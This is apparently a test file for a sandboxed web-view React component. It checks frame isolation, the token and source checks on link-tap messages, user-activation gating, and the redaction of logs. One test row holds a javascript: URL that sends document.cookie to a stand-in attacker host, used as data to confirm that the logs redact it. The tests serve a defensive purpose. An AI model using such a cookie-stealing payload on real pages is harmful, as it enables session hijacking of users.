/*
 * Renders the web view in jsdom and checks which reports reach onLinkTap, what is logged, and what
 * happens when a page loads, fails or leaves. Pages come from inline html or an injected loader,
 * so the tests control the content and its timing. To play a link tap, a test waits for the frame,
 * reads the channel token from its srcdoc and sends a report with a chosen source window. The log
 * checks also make sure that private parts of an address stay out of it.
 */
import { act, fireEvent, render, screen } from '@testing-library/react';
import type { ReactNode } from 'react';
import { describe, expect, it, vi } from 'vitest';
import { Container } from '../../../core/di/container.ts';
import { ContainerScope } from '../../../core/di/react.tsx';
import { captureLogs } from '../../../test/capture-logs.ts';
import { WEB_VIEW_MESSAGE_SOURCE } from './bridge-script.ts';
import { AppWebView } from './AppWebView.tsx';
import type { PageLoader } from './page-loader.ts';

const logs = captureLogs();

function renderView(view: ReactNode) {
  return render(<ContainerScope container={new Container()}>{view}</ContainerScope>);
}

/**
 * The first render has no frame, because the document arrives through a promise or a microtask;
 * findByTitle retries until it is there.
 */
async function frame(): Promise<HTMLIFrameElement> {
  return screen.findByTitle<HTMLIFrameElement>('ウェブビュー');
}

/** The frame once its first load has finished (jsdom loads srcdoc frames itself). */
async function loadedFrame(): Promise<HTMLIFrameElement> {
  const iframe = await frame();
  await vi.waitFor(() => expect(screen.queryByRole('progressbar')).toBeNull());
  return iframe;
}

/**
 * The view makes its token itself and does not hand it out, so it is read from the nonce in the
 * built document. Throws when there is no hexadecimal nonce.
 */
function tokenOf(iframe: HTMLIFrameElement): string {
  return /nonce="([0-9a-f]+)"/.exec(iframe.getAttribute('srcdoc') ?? '')![1]!;
}

function report(
  source: MessageEventSource | null,
  token: string,
  url: string,
  userActivated = true,
) {
  act(() => {
    // Building the event by hand lets a test choose its source, which postMessage would not.
    // Dispatch is synchronous, so callers can assert right after.
    window.dispatchEvent(
      new MessageEvent('message', {
        data: { source: WEB_VIEW_MESSAGE_SOURCE, token, kind: 'link', url, userActivated },
        source,
      }),
    );
  });
}

const bannerPage: PageLoader = (url) =>
  Promise.resolve({ html: '<a href="/campaign/1">キャンペーン</a>', url });

describe('AppWebView', () => {
  it('shows the page in a sandboxed frame that never shares the app origin', async () => {
    renderView(<AppWebView url="https://banner.example/b.html" pageLoader={bannerPage} />);
    const iframe = await frame();
    expect(iframe.getAttribute('sandbox')!.split(' ')).toContain('allow-scripts');
    // With allow-same-origin a srcdoc frame would take the app's origin, and the page could reach
    // its storage.
    expect(iframe.getAttribute('sandbox')).not.toContain('allow-same-origin');
    expect(iframe.getAttribute('srcdoc')).toContain('<base href="https://banner.example/b.html">');
  });

  it('keeps the spinner until the first load, which is allowed and reported to nobody', async () => {
    const onLinkTap = vi.fn();
    // A placeholder until the view's effect calls the loader; after rendering, calling it decides
    // when the page arrives.
    let deliver: (html: string) => void = () => undefined;
    const slowPage: PageLoader = (url) =>
      new Promise((resolve) => {
        deliver = (html) => resolve({ html, url });
      });
    renderView(
      <AppWebView
        url="https://banner.example/b.html"
        pageLoader={slowPage}
        onLinkTap={onLinkTap}
      />,
    );
    expect(screen.getByRole('progressbar')).toBeInTheDocument();
    act(() => deliver('<p>キャンペーン</p>'));
    await loadedFrame();
    expect(onLinkTap).not.toHaveBeenCalled();
    // arrayContaining ignores the order and any further lines, so only the presence of these four
    // is checked.
    expect(logs.messages()).toEqual(
      expect.arrayContaining([
        '【ウェブビュー】ビルド',
        '【ウェブビュー】読み込み開始',
        '【ウェブビュー】URL 読み込み: https://banner.example/b.html',
        '【ウェブビュー】読み込み停止',
      ]),
    );
  });

  it('hands a link tap reported by its own frame to onLinkTap and logs it', async () => {
    const onLinkTap = vi.fn();
    renderView(
      <AppWebView
        url="https://banner.example/b.html"
        pageLoader={bannerPage}
        onLinkTap={onLinkTap}
      />,
    );
    const iframe = await loadedFrame();
    report(iframe.contentWindow, tokenOf(iframe), 'https://banner.example/campaign/1');
    expect(onLinkTap).toHaveBeenCalledExactlyOnceWith('https://banner.example/campaign/1');
    expect(logs.messages()).toContain(
      '【ウェブビュー】リンクタップ: https://banner.example/campaign/1',
    );
  });

  it.each([
    ['https://pay.example/buy?id=KEY-1&item=3', 'https://pay.example/buy', 'KEY-1'],
    ['javascript:fetch("//evil.example/?k="+document.cookie)', 'javascript:', 'evil.example'],
  ])('hands %s over whole but logs it as %s', async (url, shown, hidden) => {
    const onLinkTap = vi.fn();
    renderView(<AppWebView html="<p>x</p>" onLinkTap={onLinkTap} />);
    const iframe = await loadedFrame();
    report(iframe.contentWindow, tokenOf(iframe), url);
    // The view does not judge the scheme: the receiver gets the address unchanged and decides what
    // to do with it.
    expect(onLinkTap).toHaveBeenCalledExactlyOnceWith(url);
    expect(logs.messages()).toContain(`【ウェブビュー】リンクタップ: ${shown}`);
    // Searches all captured lines, because one tap logs its address more than once.
    expect(logs.messages().filter((line) => line.includes(hidden))).toEqual([]);
  });

  // A report counts only when both the frame and the app window were activated, so each row
  // switches off one of the two.
  it.each([
    ['the frame had no user activation', false, true],
    ['the app window had no user activation', true, false],
  ])('drops a report when %s, logging origin and path only', async (_name, inFrame, inApp) => {
    // Without the activation API the view assumes a tap, so it has to be supplied here. The view
    // reads the global navigator when a report arrives and so finds the stub.
    vi.stubGlobal(
      'navigator',
      Object.assign(Object.create(navigator) as Navigator, {
        userActivation: { isActive: inApp },
      }),
    );
    const onLinkTap = vi.fn();
    renderView(<AppWebView html="<p>x</p>" onLinkTap={onLinkTap} />);
    const iframe = await loadedFrame();
    report(iframe.contentWindow, tokenOf(iframe), 'https://ads.example/landing?uid=KEY-9', inFrame);
    // Restored before the assertions, so that a failing one does not leave the stub behind for
    // later tests.
    vi.unstubAllGlobals();
    expect(onLinkTap).not.toHaveBeenCalled();
    expect(logs.messages()).toContain(
      '【ウェブビュー】操作によらない遷移を無視: https://ads.example/landing',
    );
    expect(logs.messages().filter((line) => line.includes('KEY-9'))).toEqual([]);
  });

  it('ignores reports from any other window, and reports without its token', async () => {
    const onLinkTap = vi.fn();
    renderView(<AppWebView html="<p>x</p>" onLinkTap={onLinkTap} />);
    const iframe = await frame();
    // Each of the three reports breaks one condition: another window, no window at all, and the
    // right window with a wrong token.
    report(window, tokenOf(iframe), 'https://evil.example/');
    report(null, tokenOf(iframe), 'https://evil.example/');
    report(iframe.contentWindow, 'not-the-token', 'https://evil.example/');
    expect(onLinkTap).not.toHaveBeenCalled();
  });

  it('loads the url and ignores the html when both are given', async () => {
    // Wrapping the loader records its calls while it still serves the page.
    const loader = vi.fn(bannerPage);
    renderView(
      <AppWebView url="https://banner.example/b.html" html="<p>無視</p>" pageLoader={loader} />,
    );
    const iframe = await frame();
    expect(loader).toHaveBeenCalledExactlyOnceWith('https://banner.example/b.html');
    expect(iframe.getAttribute('srcdoc')).not.toContain('無視');
  });

  it('only logs a failed load and hides the spinner', async () => {
    const failing: PageLoader = () => Promise.reject(new Error('Network Error'));
    renderView(<AppWebView url="https://banner.example/b.html" pageLoader={failing} />);
    await vi.waitFor(() => expect(screen.queryByRole('progressbar')).toBeNull());
    // The failure ends loading with no document, so neither spinner nor frame remains.
    expect(screen.queryByTitle('ウェブビュー')).toBeNull();
    expect(logs.messages()).toContain('【ウェブビュー】エラー受け取り: Error: Network Error');
  });

  it('puts the page back when it leaves by script after its first load', async () => {
    renderView(<AppWebView html="<p>本文</p>" />);
    const first = await loadedFrame();
    // The view has already used up its one expected load, so this second event counts as the page
    // navigating away. Fired before loadedFrame had finished, it would pass for the first load.
    fireEvent.load(first);
    const restored = await frame();
    // Restoring changes the iframe's key, so React mounts a new element with the same document
    // instead of reusing the old one.
    expect(restored).not.toBe(first);
    expect(restored.getAttribute('srcdoc')).toBe(first.getAttribute('srcdoc'));
  });
});
